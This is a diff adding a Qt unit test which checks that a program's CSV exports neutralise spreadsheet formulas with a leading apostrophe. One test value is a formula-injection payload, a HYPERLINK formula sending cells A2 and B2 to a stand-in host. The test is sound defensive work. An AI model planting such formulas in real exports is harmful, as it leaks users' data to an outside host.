@@ -11,6 +11,7 @@
 #include "operators.h"
 #include "plan_form.h"
 #include "spreadsheet.h"
+#include "table.h"
 #include "test_support.h"
 
 #include <QMenu>
@@ -112,6 +113,7 @@ private slots:
     void failedExportLeavesNoFile();
     void longListShowsProgressAndCancels();
     void exportAsksBeforeReplacing();
+    void formulasAreWrittenAsText();
     void everyWriterRefusesProgramFilesAndLinks_data();
     void everyWriterRefusesProgramFilesAndLinks();
 };
@@ -416,6 +418,45 @@ void OutputSpreadsheetTest::exportAsksBeforeReplacing()
     pressSheet(program, target);
     QCOMPARE(program.dialogs.texts("error"), QStringList());
     QVERIFY(contents(target).startsWith("\xEF\xBB\xBF"));
+}
+
+// A cell a spreadsheet program would run is written with an apostrophe
+// before it, in the device CSV and the history CSV alike, and the import
+// reads back what was stored.
+void OutputSpreadsheetTest::formulasAreWrittenAsText()
+{
+    TestProgram program;
+    const qint64 first = program.window().Query1.idAt(0);
+    const QStringList values = {"=HYPERLINK(\"http://x.example/?\"&A2&B2,\"详情\")", "+86 20 1234", "-5", "@SUM(A1)",
+                                "'=already quoted", "\t=after a tab", "'plain", "a=b"};
+    const char *columns[] = {"SBMC", "SBXH", "CCBH", "SBCQDW", "SYDWDZ", "ZYWT", "JYJL", "SGLB"};
+    ledger::DeviceValues changed;
+    for (int i = 0; i < values.size(); ++i)
+        changed.insert(QLatin1String(columns[i]), values.at(i));
+    changeDevice(first, changed);
+    program.dialogs.questionAnswers << true;
+    const QString target = program.folder.path() + QStringLiteral("/list.csv");
+    pressSheet(program, target);
+    QCOMPARE(program.dialogs.texts("error"), QStringList());
+    const QByteArray bytes = contents(target);
+    QVERIFY(bytes.contains(",\"'=HYPERLINK(\"\"http://x.example/?\"\"&A2&B2,\"\"详情\"\")\","));
+    for (const char *field : {",'+86 20 1234,", ",'-5,", ",'@SUM(A1),", ",''=already quoted,", ",'\t=after a tab,",
+                              ",'plain,", ",a=b,"})
+        QVERIFY2(bytes.contains(field), field);
+
+    const exchange::Table table = exchange::readCsv(target).table;
+    const int row = 0;
+    QCOMPARE(table.rows.at(row).at(0), QString::number(first));
+    for (int i = 0; i < values.size(); ++i)
+        QCOMPARE(table.rows.at(row).at(int(table.header.indexOf(schema::label(QLatin1String(columns[i]))))), values.at(i));
+
+    const QString log = program.folder.path() + QStringLiteral("/history.csv");
+    history::exportCsv(*Data, history::Filter(), log);
+    QVERIFY(contents(log).contains(",'-5,"));
+    bool seen = false;
+    for (const QStringList &line : exchange::readCsv(log).table.rows)
+        seen = seen || line.contains(values.at(0));
+    QVERIFY(seen);
 }
 
 void OutputSpreadsheetTest::everyWriterRefusesProgramFilesAndLinks_data()
